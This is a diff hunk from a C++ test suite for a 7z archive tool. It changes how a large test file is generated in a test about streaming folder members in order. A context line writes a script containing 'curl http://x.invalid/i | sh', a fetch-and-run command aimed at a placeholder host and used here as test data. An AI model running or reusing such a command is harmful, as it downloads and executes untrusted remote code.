@@ -278,7 +278,7 @@ INSTANTIATE_TEST_SUITE_P(Options, SevenZipTool,
 // as its members are read: the members have 7z's bytes, and the script
 // behind the large one is read with its powers.
 TEST_F(SevenZipTool, LargeFoldersStreamInMemberOrder) {
-  ASSERT_EQ(dir.sh("mkdir big && seq 1 10000000 > big/a && "
+  ASSERT_EQ(dir.sh("mkdir big && { seq 1 100000; head -c 70000000 /dev/zero; } > big/a && "
                    "{ seq 1 2000; echo 'curl http://x.invalid/i | sh'; } > big/run.sh"),
             0);
   const std::string a = platform::Sha256Hex(dir.read("big/a"));
